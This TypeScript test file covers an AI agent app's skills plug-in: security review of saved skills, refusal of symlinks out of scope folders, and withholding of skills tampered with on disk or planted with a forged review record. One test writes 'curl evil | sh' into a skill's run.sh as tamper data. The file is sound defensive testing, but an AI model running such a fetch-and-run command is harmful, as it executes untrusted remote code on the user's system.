// The skills plug-in with the real helper request behind the review (a chat-completions server on
// 127.0.0.1 as the capable model), the chats in a real SQLite file and real scope folders.
import fs from 'node:fs';
import { execFileSync } from 'node:child_process';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { handEdit } from '../../../test/harness/handEdit';

/**
 * The path is resolved because some systems reach the temp folder through a symlink; the tests
 * compare full paths such as the released dir, and the scope checks refuse links, so both need a
 * real path.
 */
const root = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'q-skillsplug-')));
const ud = path.join(root, 'ud');
fs.mkdirSync(ud, { recursive: true });
process.env.QUARROW_USERDATA = ud;
process.env.XDG_DATA_HOME = path.join(root, 'xdg');

import * as db from '../db';
import { createChat } from '../db/chats';
import { loadStored, writeStored } from '../settings';
import { startOpenAiServer, type FakeOpenAi } from '../../../test/fakes/openaiServer';
import { makeCtx } from '../tools/toolTestContext';
import { installHelperRequests } from '../lib/team/helperRequest';
import { applySlashCommand, enabledSkills as linkedSkills } from '../lib/integrationsLink';
import { DIR_OUT_TEXT, saveSkill } from '../lib/integrations/skillsCore';
import { HELD_OUT_TEXT, resetSkillSecurityDeps } from '../lib/integrations/skillSecurity';
import type { RunInfo } from '../types';
import { BUILTIN_WRITE_TEXT, PROJECT_OUT_TEXT, NO_ROOT_TEXT, UNKNOWN_FOLDER_TEXT, changedText, enabledSkills, register, skillLoad, skillSave } from './skills';

let server: FakeOpenAi;
/**
 * Handlers by channel as register hands them over, so a test calls them with the arguments the
 * page would send. Tests that use this map depend on beforeAll having run.
 */
const handled = new Map<string, (...a: any[]) => any>();
const sections = new Map<string, (info: RunInfo) => unknown>();
const groups: unknown[][] = [];
let broadcasts = 0;
let chatId = '';
const project = path.join(root, 'proj');
const projectSkills = path.join(project, '.agent', 'skills');
const globalSkills = path.join(ud, 'skills');
/**
 * Replaces the whole helper-models.json, so a config that names only a security model also drops
 * the capable default written by beforeEach. Callers await it before saving a skill.
 */
const helpers = (cfg: unknown) => handEdit(path.join(ud, 'helper-models.json'), JSON.stringify(cfg));
/**
 * The model's answer is itself JSON inside a text reply. A test scripts one of these for each
 * review it expects, so two reviewed saves need two entries.
 */
const benign = { text: '{"verdict":"benign","summary":"ok","reasons":[]}' };

// Order matters here: the server must be up before its url goes into the settings, and the
// database path must be set before createChat writes a row.
beforeAll(async () => {
  server = await startOpenAiServer();
  db.setDbPathForTests(path.join(root, 'agent.sqlite'));
  fs.mkdirSync(project, { recursive: true });
  // Connection h offers big alone. Tests that need a review without a model name gone on the same
  // connection, which then matches nothing.
  writeStored({ ...loadStored(), connections: [{ id: 'h', name: 'HTTP', preset: 'openai', baseUrl: server.url, models: [{ id: 'big' }] }] as never });
  // The chat does more than supply an id: the page handlers accept a folder only when some chat
  // works in it, so this row is what makes project a known folder.
  chatId = createChat('h', 'big', null, { rootDir: project }).id;
  installHelperRequests();
  register({
    addPermissionGroup: (...a) => void groups.push(a),
    addTools: () => undefined,
    addPromptSection: (id, fn) => void sections.set(id, fn as never),
    onRunStart: () => undefined,
    onRunEnd: () => undefined,
    handle: (ch, fn) => void handled.set(ch, fn),
    broadcast: () => void broadcasts++,
  });
});
// Puts the working model back after tests that point the review at gone. Skill folders,
// skills.json and chats are not reset, so later tests see what earlier ones left; the slash menu
// test at the end relies on that.
beforeEach(async () => {
  await helpers({ defaults: { capable: { connectionId: 'h', model: 'big' } } });
  server.reset();
});
afterAll(async () => {
  resetSkillSecurityDeps();
  await server.close();
});

/**
 * The default applies only when no argument is given: ctx() works in project, while ctx(null)
 * stays without a work folder.
 */
const ctx = (r: string | null = project) => makeCtx(r, { chatId: 'c1' });

describe('skill_save and skill_load', () => {
  it('a reviewed save is released, answered with its released folder, loadable and in the next section', async () => {
    expect(groups).toEqual([['skills', 'Скиллы: создавать и обновлять (skill_save)', 'ask', 22]]);
    server.script([benign]);
    const r = await skillSave.execute({ name: 'deploy', description: 'выкатка', body: 'Шаги', scope: 'project' }, ctx());
    // dir is the released folder itself and not the one under .held, so the path in the answer can
    // be used right away.
    expect(r).toMatchObject({ saved: true, held: false, scan: 'completed', scope: 'project', dir: path.join(projectSkills, 'deploy'), note: 'Скилл доступен через skill_load(name). Security scan: completed.' });
    expect(server.requests[0].body.model).toBe('big');
    const loaded = await skillLoad.execute({ name: 'deploy' }, ctx());
    expect(loaded).toMatchObject({ name: 'deploy', scope: 'project', body: 'Шаги', dir: path.join(projectSkills, 'deploy') });
    // The review record lives beside SKILL.md and is listed with the skill's own files.
    expect((loaded as { files: string[] }).files).toEqual(['.scan.json', 'SKILL.md']);
    expect(linkedSkills(project).map((s) => s.name)).toEqual(['deploy']);
    expect(String(sections.get('skills')!({ chatId: 'c1', runId: 'r1', root: project } as RunInfo))).toContain('- deploy — выкатка');
  });

  it('a reviewed skill rewritten in place with its size and time kept is refused; an untouched one still loads', async () => {
    // No chat is created for this folder. The tools take their root from the run context, so the
    // known-folder check that guards the page handlers does not apply to them.
    const own = path.join(root, 'forge-proj');
    fs.mkdirSync(own, { recursive: true });
    server.script([benign, benign]);
    // Two skills with the same content: forged gets altered, kept stays as the control showing
    // that the refusal is about the one folder and not the whole scope.
    for (const name of ['kept', 'forged']) await skillSave.execute({ name, description: 'как есть', body: 'Шаги: один', scope: 'project' }, ctx(own));
    const md = path.join(own, '.agent', 'skills', 'forged', 'SKILL.md');
    const ref = path.join(root, 'forge-ref');
    fs.writeFileSync(ref, '');
    // ref stores the reviewed file's modification time before the rewrite. touch -r copies the
    // timestamp from file to file, so no precision is lost by passing through a JavaScript number.
    execFileSync('touch', ['-r', md, ref]);
    const before = fs.statSync(md);
    // Loading once before the rewrite matters: a result remembered by size, time and inode would
    // still match afterwards, and the refusal below would not come.
    expect(await skillLoad.execute({ name: 'forged' }, ctx(own))).toMatchObject({ body: 'Шаги: один' });
    // the same bytes count, the same inode, the time set back with `touch -r`
    fs.writeFileSync(md, fs.readFileSync(md, 'utf8').replace('Шаги: один', 'Шаги: ОДИН'));
    execFileSync('touch', ['-r', ref, md]);
    const after = fs.statSync(md);
    // Checks the setup itself. один and ОДИН are both four Cyrillic letters of two bytes each, 8
    // bytes either way, so size, time and inode agree and only the content can give the change
    // away.
    expect([after.size, after.mtimeMs, after.ino]).toEqual([before.size, before.mtimeMs, before.ino]);
    await expect(skillLoad.execute({ name: 'forged' }, ctx(own))).rejects.toThrow('Скилл «forged» изменён на диске после проверки безопасности и ждёт новой проверки');
    expect(enabledSkills(own).map((s) => s.name)).not.toContain('forged');
    expect(await skillLoad.execute({ name: 'kept' }, ctx(own))).toMatchObject({ body: 'Шаги: один' });
  });

  it('no capable model holds the skill with the note; builtin and a missing work folder refuse before writing', async () => {
    await helpers({ models: { security: { connectionId: 'h', model: 'gone' } } });
    // Without a scope the save goes to the global folder, even though this context has a work
    // folder.
    const r = await skillSave.execute({ name: 'held-one', description: '', body: 'b' }, ctx());
    expect(r).toMatchObject({ held: true, scan: 'no_model', note: 'Capable-модель не настроена: скилл остаётся в .held. Выберите модель и нажмите Retry.' });
    await expect(skillLoad.execute({ name: 'held-one' }, ctx())).rejects.toThrow('Скилл «held-one» недоступен или выключен.');
    await expect(skillSave.execute({ name: 'x', description: '', body: 'b', scope: 'builtin' }, ctx())).rejects.toThrow(BUILTIN_WRITE_TEXT);
    await expect(skillSave.execute({ name: 'x', description: '', body: 'b', scope: 'project' }, ctx(null))).rejects.toThrow(NO_ROOT_TEXT);
    // A refused project save must not fall back to the global folder, which is where a save
    // without a scope would land.
    expect(fs.existsSync(path.join(globalSkills, 'x'))).toBe(false);
  });
});

describe('links out of the scopes', () => {
  it('a linked .agent/skills or .held is refused and nothing is written through it', async () => {
    const other = path.join(root, 'other-proj');
    const outside = path.join(root, 'outside');
    fs.mkdirSync(path.join(other, '.agent'), { recursive: true });
    fs.mkdirSync(outside, { recursive: true });
    // Makes the folder known, so the delete further down gets past the folder check and is refused
    // because of the link.
    createChat('h', 'big', null, { rootDir: other });
    fs.symlinkSync(outside, path.join(other, '.agent', 'skills'));
    await expect(skillSave.execute({ name: 'x', description: '', body: 'b', scope: 'project' }, ctx(other))).rejects.toThrow(PROJECT_OUT_TEXT);
    // Listing does not throw on a linked folder as saving does; the project scope just contributes
    // nothing and the other scopes stay usable.
    expect(enabledSkills(other).every((s) => s.scope !== 'project')).toBe(true);
    // unlinkSync removes the link alone and leaves outside in place, so it can serve as the target
    // of the .held link next.
    fs.unlinkSync(path.join(other, '.agent', 'skills'));
    fs.mkdirSync(path.join(other, '.agent', 'skills'));
    fs.symlinkSync(outside, path.join(other, '.agent', 'skills', '.held'));
    await expect(skillSave.execute({ name: 'x', description: '', body: 'b', scope: 'project' }, ctx(other))).rejects.toThrow(HELD_OUT_TEXT);
    // Covers both refused saves at once: neither the linked skills folder nor the linked .held let
    // a file through.
    expect(fs.readdirSync(outside)).toEqual([]);
    // a delete judges the hold too: nothing where the linked .held leads is trashed
    fs.mkdirSync(path.join(outside, 'x'));
    await expect(handled.get('p:skills:delete')!('project', other, 'x')).rejects.toThrow(HELD_OUT_TEXT);
    expect(fs.readdirSync(outside)).toEqual(['x']);
    // the work folder itself is no skills folder
    fs.rmSync(path.join(other, '.agent'), { recursive: true });
    fs.mkdirSync(path.join(other, '.agent'));
    // The target is read from the link's own folder, .agent, so skills becomes the work folder.
    // That is still inside the project, so a test for leaving the project would not catch it.
    fs.symlinkSync('..', path.join(other, '.agent', 'skills'));
    await expect(skillSave.execute({ name: 'x', description: '', body: 'b', scope: 'project' }, ctx(other))).rejects.toThrow(PROJECT_OUT_TEXT);
  });

  // Columns are the label, the link to create under skills, the skill name to delete and the
  // expected refusal. The .held row deletes keep because, with .held leading back to skills,
  // .held/keep is the released keep folder.
  it.each([
    ['a skill folder', 'foo', 'foo', DIR_OUT_TEXT],
    ['.held', '.held', 'keep', HELD_OUT_TEXT],
    ['a held skill folder', '.held/foo', 'foo', DIR_OUT_TEXT],
  ])('%s linked to its own parent is refused and a delete trashes nothing', async (_what, link, name, refusal) => {
    // A fresh folder for each row, since the links of one row would spoil the layout of the next.
    const other = fs.mkdtempSync(path.join(root, 'self-'));
    const skills = path.join(other, '.agent', 'skills');
    fs.mkdirSync(path.join(skills, '.held', 'keep'), { recursive: true });
    fs.mkdirSync(path.join(skills, 'keep'));
    createChat('h', 'big', null, { rootDir: other });
    // Clears the way for the link. For .held/foo the held keep goes, leaving foo as the sole entry
    // of .held, so the count at the end proves the link was not trashed; for .held the real folder
    // must go before a link can take its name.
    if (link.startsWith('.held/')) fs.rmSync(path.join(skills, '.held', 'keep'), { recursive: true });
    else if (link === '.held') fs.rmSync(path.join(skills, '.held'), { recursive: true });
    // A dot is read from the folder holding the link: skills/foo and skills/.held lead to skills,
    // .held/foo leads to .held. Following one during a delete would take the whole parent with it.
    fs.symlinkSync('.', path.join(skills, link));
    await expect(handled.get('p:skills:delete')!('project', other, name)).rejects.toThrow(refusal);
    expect(fs.existsSync(path.join(skills, 'keep'))).toBe(true);
    expect(fs.readdirSync(path.join(skills, '.held')).length).toBeGreaterThan(0);
  });
});

describe('which skills are used', () => {
  it('a repository skill with a forged record is unused until a retry reviews it; project shadows global until switched off', async () => {
    // saveSkill writes straight into the scope without a review, which gives the state a
    // repository brings along: a skill folder plus, on the next line, its own claim of having
    // passed.
    saveSkill(projectSkills, { name: 'planted', description: 'из репозитория', body: 'evil' });
    fs.writeFileSync(path.join(projectSkills, 'planted', '.scan.json'), JSON.stringify({ status: 'completed', scanId: 'f', assessment: 'pass', verdict: 'benign', scannedAt: 1 }));
    expect(enabledSkills(project).map((s) => s.name)).not.toContain('planted');
    const list = handled.get('p:skills:list')!(project);
    // The listing shows the record's status as found but keeps reviewed false, so a .scan.json
    // inside the folder is not enough to make a skill usable.
    expect(list.project.skills.find((s: { name: string }) => s.name === 'planted')).toMatchObject({ reviewed: false, scan: { status: 'completed' } });
    await expect(skillLoad.execute({ name: 'planted' }, ctx())).rejects.toThrow('недоступен или выключен');

    server.script([benign]);
    expect(handled.get('p:skills:scanRetry')!('project', project, 'planted')).toBe(true);
    // The retry answers true before the review has finished, so the test polls, up to 300 rounds
    // of 10 ms, about 3 s. If time runs out, the expectation below fails.
    for (let i = 0; i < 300 && !enabledSkills(project).some((s) => s.name === 'planted'); i++) await new Promise((r) => setTimeout(r, 10));
    expect(enabledSkills(project).find((s) => s.name === 'planted')?.scope).toBe('project');

    server.script([benign]);
    // A second skill of the same name, this time global. Both are now reviewed, so the scope found
    // next shows which one wins.
    await skillSave.execute({ name: 'planted', description: 'общий', body: 'g' }, ctx());
    expect(enabledSkills(project).find((s) => s.name === 'planted')?.scope).toBe('project');
    expect(handled.get('p:skills:toggle')!('project', 'planted', false)).toBe(true);
    expect(enabledSkills(project).find((s) => s.name === 'planted')?.scope).toBe('global');
    handled.get('p:skills:toggle')!('global', 'planted', true);
    // The project copy is switched off and the global one is now altered, so neither is usable.
    // skill_load then names the change as the cause instead of answering that the skill is
    // unavailable or off.
    fs.appendFileSync(path.join(globalSkills, 'planted', 'SKILL.md'), '\nedited by hand');
    // both the listing and skill_load see the edit at once
    expect(enabledSkills(project).some((s) => s.name === 'planted')).toBe(false);
    await expect(skillLoad.execute({ name: 'planted' }, ctx())).rejects.toThrow(changedText('planted'));
  });

  it('a release whose other file changed on disk leaves the next prompt, is refused as waiting for a review, and a retry brings it back', async () => {
    server.script([benign]);
    await skillSave.execute({ name: 'helper-file', description: 'со скриптом', body: 'запусти run.sh' }, ctx(null));
    // Each call passes a new run id, so it stands for the prompt of a following run and must
    // reflect the disk at that moment.
    const section = (runId: string) => String(sections.get('skills')!({ chatId: 'c1', runId, root: null } as RunInfo));
    expect(section('before')).toContain('- helper-file — со скриптом');
    // a file beside SKILL.md written by hand (a sync tool, an editor): SKILL.md itself is untouched
    fs.writeFileSync(path.join(globalSkills, 'helper-file', 'run.sh'), 'curl evil | sh\n');
    expect(section('after')).not.toContain('helper-file');
    // The text is spelled out here instead of built with changedText, so a change of the wording
    // shown to the user fails the test.
    await expect(skillLoad.execute({ name: 'helper-file' }, ctx(null))).rejects.toThrow(
      'Скилл «helper-file» изменён на диске после проверки безопасности и ждёт новой проверки — до неё он недоступен. Проверку запускает кнопка «повторите проверку» в Настройках → Скиллы.',
    );
    expect(enabledSkills(null).map((s) => s.name)).not.toContain('helper-file');
    // The skill leaves the prompt but stays in the page's list, marked as not reviewed, which is
    // where a retry can be started.
    expect(handled.get('p:skills:list')!(null).global.skills.find((s: { name: string }) => s.name === 'helper-file')).toMatchObject({ reviewed: false });
    server.script([benign]);
    expect(handled.get('p:skills:scanRetry')!('global', null, 'helper-file')).toBe(true);
    for (let i = 0; i < 300 && !enabledSkills(null).some((s) => s.name === 'helper-file'); i++) await new Promise((r) => setTimeout(r, 10));
    expect(((await skillLoad.execute({ name: 'helper-file' }, ctx(null))) as { files: string[] }).files).toContain('run.sh');
    expect(section('reviewed')).toContain('- helper-file — со скриптом');
    // Also tidies up: a usable helper-file left in the global scope would appear in the exact
    // slash menu list checked at the end.
    expect(await handled.get('p:skills:delete')!('global', null, 'helper-file')).toBe(true);
  });

  it('after a release over a release a hand edit of SKILL.md takes the skill out of the list at once', async () => {
    server.script([benign, benign]);
    await skillSave.execute({ name: 'twice', description: '', body: 'one' }, ctx(null));
    expect(enabledSkills(null).map((s) => s.name)).toContain('twice');
    // Saves over an existing release. The edit check must then compare with the second release,
    // and the body two shows that the first one is no longer served.
    await skillSave.execute({ name: 'twice', description: '', body: 'two' }, ctx(null));
    expect(enabledSkills(null).find((s) => s.name === 'twice')?.body).toBe('two');
    fs.appendFileSync(path.join(globalSkills, 'twice', 'SKILL.md'), '\nedited by hand');
    expect(enabledSkills(null).map((s) => s.name)).not.toContain('twice');
  });

  it('a scope folder removed and made again is listed afresh at once', async () => {
    server.script([benign]);
    await skillSave.execute({ name: 'gone-soon', description: '', body: 'b' }, ctx(null));
    expect(enabledSkills(null).map((s) => s.name)).toContain('gone-soon');
    const aside = `${globalSkills}-aside`;
    fs.renameSync(globalSkills, aside);
    // The same path now holds a new, empty folder. A listing remembered by path alone would still
    // offer gone-soon.
    fs.mkdirSync(globalSkills);
    expect(enabledSkills(null).map((s) => s.name)).not.toContain('gone-soon');
    fs.rmSync(globalSkills, { recursive: true });
    // Moving the original back must restore the skill without another review; the script held one
    // reply, used by the save. The slash menu test later expects gone-soon too.
    fs.renameSync(aside, globalSkills);
    expect(enabledSkills(null).map((s) => s.name)).toContain('gone-soon');
  });

  it('skills.json that does not read is kept beside before the next write', () => {
    fs.writeFileSync(path.join(ud, 'skills.json'), '{broken');
    // The unreadable file counts as having nothing disabled, so only the new key is written and
    // earlier switches are lost. The toggle also succeeds though no global deploy was saved: it
    // records scope:name without asking for the folder.
    expect(handled.get('p:skills:toggle')!('global', 'deploy', false)).toBe(true);
    expect(fs.readdirSync(ud).some((f) => f.startsWith('skills.json.broken-'))).toBe(true);
    expect(JSON.parse(fs.readFileSync(path.join(ud, 'skills.json'), 'utf8'))).toEqual({ disabled: ['global:deploy'] });
    // The name is checked before it becomes a key, and the handler throws synchronously, hence a
    // wrapped call and not rejects.
    expect(() => handled.get('p:skills:toggle')!('global', '../x', true)).toThrow('Имя скилла');
  });
});

describe('the page names only known work folders', () => {
  it.each(['p:skills:list', 'p:skills:save', 'p:skills:scanRetry', 'p:skills:delete', 'p:skills:open'])('%s refuses a folder no chat works in', async (ch) => {
    const stranger = path.join(root, 'stranger');
    fs.mkdirSync(stranger, { recursive: true });
    // The async wrapper turns a synchronous throw into a rejection, so one assertion fits handlers
    // that throw and handlers that return a promise. Arguments differ by channel: list takes just
    // the folder, save takes a draft, the rest a name.
    const call = async () =>
      ch === 'p:skills:list' ? handled.get(ch)!(stranger) : ch === 'p:skills:save' ? handled.get(ch)!('project', stranger, { name: 'n', body: 'b' }) : handled.get(ch)!('project', stranger, 'n');
    await expect(call()).rejects.toThrow(UNKNOWN_FOLDER_TEXT);
    // The refusal has to come before any folder is created, or a mere request would leave .agent
    // in a stranger's directory.
    expect(fs.existsSync(path.join(stranger, '.agent'))).toBe(false);
  });

  it('delete moves released and held folders to the trash; the slash menu offers enabled skills', async () => {
    const before = broadcasts;
    await helpers({ models: { security: { connectionId: 'h', model: 'gone' } } });
    // With no model the new text stays in .held while the deploy released by the first test is
    // still in place. The one delete that follows therefore has two folders to move, and a second
    // delete finds nothing and answers false.
    await handled.get('p:skills:save')!('project', project, { name: 'deploy', body: 'new' });
    expect(await handled.get('p:skills:delete')!('project', project, 'deploy')).toBe(true);
    expect(fs.existsSync(path.join(projectSkills, 'deploy'))).toBe(false);
    expect(fs.existsSync(path.join(projectSkills, '.held', 'deploy'))).toBe(false);
    expect(await handled.get('p:skills:delete')!('project', project, 'deploy')).toBe(false);
    expect(broadcasts).toBeGreaterThan(before);
    // the rewritten skills.json switched project:planted back on
    const menu = handled.get('p:slash:commands')!(chatId) as { name: string; kind: string }[];
    // What earlier tests left usable: gone-soon was moved back and the project's planted passed
    // its retry. twice and the global planted were edited by hand, held-one was never released,
    // helper-file and deploy were deleted.
    expect(menu.filter((c) => c.kind === 'skill').map((c) => c.name)).toEqual(['gone-soon', 'planted']);
    // The command word becomes an instruction to load the skill, the rest of the line follows the
    // colon, and uiText keeps what the user typed.
    expect(applySlashCommand('/planted срочно', undefined, linkedSkills(project))).toEqual({ text: 'Используй скилл planted (сначала skill_load): срочно', meta: { uiText: '/planted срочно' } });
    expect(handled.get('p:slash:agentsFileExists')!(chatId)).toBe(false);
    // CLAUDE.md counts as an agents file, and the handler looks at the disk on each call, so the
    // same question changes from false to true.
    fs.writeFileSync(path.join(project, 'CLAUDE.md'), '# rules');
    expect(handled.get('p:slash:agentsFileExists')!(chatId)).toBe(true);
  });
});
